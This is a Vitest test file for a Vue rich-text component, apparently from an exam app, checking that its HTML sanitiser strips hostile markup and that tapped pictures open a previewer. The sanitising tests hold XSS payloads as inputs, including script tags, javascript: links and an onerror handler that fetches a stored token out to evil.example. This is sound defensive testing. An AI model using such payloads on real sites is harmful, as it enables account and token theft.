// @vitest-environment jsdom
import { mount } from '@vue/test-utils'
import { describe, expect, it } from 'vitest'
import { installPlatform } from '@/platform'
import { createMemoryPlatform, fakePages } from '@/platform/memory'
import type { PageEntry } from '@/pages'
import richText, { cleanHtml, safeRichText } from './index'

/**
 * The inline style that laying out puts on each picture. It is expected in the results of
 * `safeRichText` but not in those of `cleanHtml`, which skips that step.
 */
const picture = 'style="max-width:100%; height:auto; text-indent: 0;"'

describe('richText sanitising', () => {
  // Each case holds its name, the input and the exact output in interactive mode. What is lost
  // differs: scripts, style sheets and frames go with their content, a form's tags go but its
  // button text stays, and a link loses only its address. Such a link gets no `target` or `rel`,
  // since the hook adds them only where an `href` is left. A picture without its source is still a
  // control and gets the default alt text.
  it.each([
    ['an event handler', '<p onclick="steal()">条款</p>', '<p>条款</p>'],
    ['a script', '<script>steal()</script><p>一</p>', '<p>一</p>'],
    ['a javascript: link', '<a href="javascript:steal()">链接</a>', '<a>链接</a>'],
    [
      'a javascript: link hidden by case and blanks',
      '<a href=" JaVa\tscript:steal()">链接</a>',
      '<a>链接</a>',
    ],
    ['a frame', '<iframe src="https://evil.example"></iframe>', ''],
    ['a style sheet', '<style>body{display:none}</style><p>二</p>', '<p>二</p>'],
    ['a form', '<form action="https://evil.example"><input name="p"><button>提交</button></form>', '提交'],
    ['an svg with a script', '<svg><script>steal()</script><circle r="1"/></svg>三', '三'],
    ['a data: link', '<a href="data:text/html,<script>steal()</script>">看</a>', '<a>看</a>'],
    [
      'a data: picture that is not an image',
      '<img src="data:text/html;base64,PHNjcmlwdD4=">',
      '<img alt="图片" role="button" tabindex="0">',
    ],
    ['ids and classes that could clash with the app', '<p id="app" class="van-overlay">四</p>', '<p>四</p>'],
  ])('should remove %s', (_case, html, safe) => {
    // A `javascript:` address fails the allowed pattern: it is not one of the named schemes, it
    // starts with a letter, and its run of letters is followed by a colon, which the last branch
    // excludes. DOMPurify by itself accepts `data:` in a picture's source, which is why the
    // attribute hook has to narrow that to `data:image/`.
    expect(cleanHtml(html)).toBe(safe)
  })

  // The alt text "图一" is kept because the default is set only where alt is missing or empty. The
  // table keeps `border`, `colspan` and `style`, which are on the allow-list, and the web link
  // gains the two attributes that make it open apart from the app.
  it('should keep pictures, data: pictures, tables and links that open apart from the app', () => {
    expect(
      cleanHtml(
        '<table border="1"><tbody><tr><td colspan="2" style="color:red">表</td></tr></tbody></table>' +
          '<img src="data:image/png;base64,iVBORw0KGgo=" alt="图一">' +
          '<a href="https://www.example.com/a">说明</a>',
      ),
    ).toBe(
      '<table border="1"><tbody><tr><td colspan="2" style="color:red">表</td></tr></tbody></table>' +
        '<img src="data:image/png;base64,iVBORw0KGgo=" alt="图一" role="button" tabindex="0">' +
        '<a href="https://www.example.com/a" target="_blank" rel="noopener noreferrer">说明</a>',
    )
  })

  // Laying out runs before cleaning, so both show in the result: the fixed width of 600px becomes
  // a maximum of 100%, the picture loses its width of 800, and the two paragraphs come out as one.
  // The source "x" stays, as it counts as a relative address.
  it('should lay out a real-looking hostile stem for the phone and clean it', () => {
    const html =
      '<p style="width:600px;">下图所示<img src="https://cdn.example/a.png" width="800" onerror="steal()"/></p>' +
      '<p><img src="x" onerror="fetch(\'https://evil.example/\'+localStorage.token)"/></p>' +
      '<iframe src="https://evil.example/frame"></iframe><a href="javascript:alert(1)" onmouseover="steal()">点我</a>'
    expect(safeRichText(html)).toBe(
      `<p style="max-width:100%;">下图所示<img ${picture} src="https://cdn.example/a.png" alt="图片" role="button" tabindex="0">` +
        `<img ${picture} src="x" alt="图片" role="button" tabindex="0"><a>点我</a></p>`,
    )
  })

  // In passive mode `a` is taken off the allowed tags, so the link disappears but its text "说明"
  // stays. The picture still gets its alt text, without the role and tabindex. Each mode has a
  // purifier of its own, kept in a map, because the settings and hooks stay on the instance.
  it('should leave the pictures and links of a passive text without controls of their own', () => {
    expect(
      safeRichText(
        '<p>如图<img src="https://cdn.example/a.png"/><a href="https://www.example.com/a">说明</a></p>',
        'passive',
      ),
    ).toBe(`<p>如图<img ${picture} src="https://cdn.example/a.png" alt="图片">说明</p>`)
    // the interactive form is unchanged after a passive one was made
    expect(cleanHtml('<img src="a.png">')).toBe('<img src="a.png" alt="图片" role="button" tabindex="0">')
  })

  // Both functions turn null and undefined into an empty string before doing anything else, so
  // callers need no check of their own.
  it('should show nothing for a missing text', () => {
    expect(safeRichText(undefined)).toBe('')
    expect(cleanHtml(null)).toBe('')
  })
})

describe('richText view', () => {
  // The exam entry's path must equal `examPageRoute`, since `openRichTextPicture` finds the exam
  // page by comparing routes.
  const registry: PageEntry[] = [
    { path: 'pages/start/start', title: '', bar: 'grey', traits: ['quitOnBack'] },
    { path: 'pages/home/startExam/exam', title: '考试', bar: 'teal', traits: [] },
    { path: 'pages/course/jieDetail', title: '详情', bar: 'teal', traits: [] },
  ]
  const html = '<p>一</p><img src="https://cdn.example/a.png"/><img src="https://cdn.example/b.png"/>'

  // With `examPreview` the exam page offers a `previewPicture` function; without it the page is an
  // empty object, so an open exam page has nothing to hand the picture to.
  function setup(examPreview?: (option: { optionPic: string }) => void) {
    const p = installPlatform(
      createMemoryPlatform(
        {},
        {
          registry,
          loadPage: fakePages({
            'pages/start/start': () => ({}),
            'pages/home/startExam/exam': () => (examPreview ? { previewPicture: examPreview } : {}),
            'pages/course/jieDetail': () => ({}),
          }),
        },
      ),
    )
    // The cast restores the memory platform's own type, through which the tests reach `p.test`.
    return p as ReturnType<typeof createMemoryPlatform>
  }

  // The second picture is tapped, so `current` is 1, counted from zero in the order of the text.
  // The tap on the paragraph that follows must add no second preview.
  it('should open the previewer on the tapped picture among the pictures of the text', async () => {
    const p = setup()
    await p.nav.relaunch('/pages/start/start')
    const wrapper = mount(richText, { props: { html } })
    await wrapper.findAll('img')[1].trigger('click')
    await wrapper.get('p').trigger('click')
    expect(p.test.previews).toEqual([
      { urls: ['https://cdn.example/a.png', 'https://cdn.example/b.png'], current: 1 },
    ])
  })

  // The detail page lies on top of the exam page here, so looking at the top page alone would miss
  // it. The Enter key stands for the tap, which also covers opening a picture from the keyboard.
  it('should hand the picture to the exam page while it is open anywhere in the stack', async () => {
    const shown: unknown[] = []
    const p = setup((option) => shown.push(option))
    await p.nav.relaunch('/pages/start/start')
    await p.nav.push('/pages/home/startExam/exam')
    await p.nav.push('/pages/course/jieDetail')
    const wrapper = mount(richText, { props: { html } })
    await wrapper.findAll('img')[0].trigger('keydown', { key: 'Enter' })
    expect(shown).toEqual([{ optionPic: 'https://cdn.example/a.png' }])
    expect(p.test.previews).toEqual([])
  })

  // The exam page is open, but its `previewPicture` is undefined and fails the function check, so
  // the picture goes to the image previewer.
  it('should use the exam page only when it offers its picture preview', async () => {
    const p = setup()
    await p.nav.relaunch('/pages/start/start')
    await p.nav.push('/pages/home/startExam/exam')
    const wrapper = mount(richText, { props: { html } })
    await wrapper.findAll('img')[0].trigger('click')
    expect(p.test.previews).toHaveLength(1)
  })

  // Each tap is collected as the array of its arguments: the tapped source first, then the sources
  // of all pictures in the text. With a listener present, the previewer must stay unused.
  it('should give the tap to the host when it handles pictures itself', async () => {
    const p = setup()
    const taps: unknown[] = []
    const wrapper = mount(richText, {
      props: { html, onPictureTap: (...args: unknown[]) => taps.push(args) },
    })
    await wrapper.findAll('img')[0].trigger('click')
    expect(taps).toEqual([
      ['https://cdn.example/a.png', ['https://cdn.example/a.png', 'https://cdn.example/b.png']],
    ])
    expect(p.test.previews).toEqual([])
  })

  // A passive text sits inside a control of its own, so its pictures must neither react to a tap
  // nor take the keyboard focus.
  it('should leave a tap on a picture of a passive text to the control around it', async () => {
    const p = setup()
    await p.nav.relaunch('/pages/start/start')
    const wrapper = mount(richText, { props: { html, passive: true } })
    await wrapper.findAll('img')[0].trigger('click')
    expect(p.test.previews).toEqual([])
    expect(wrapper.find('[role="button"], [tabindex]').exists()).toBe(false)
  })

  // With `format` off the line break survives and is only written back without its slash. By
  // default laying out drops it, and the two characters run together as "甲乙".
  it('should keep the markup as it came when not laid out', () => {
    const wrapper = mount(richText, { props: { html: '甲<br/>乙', format: false } })
    expect(wrapper.html()).toContain('甲<br>乙')
    expect(mount(richText, { props: { html: '甲<br/>乙' } }).html()).toContain('甲乙')
  })
})
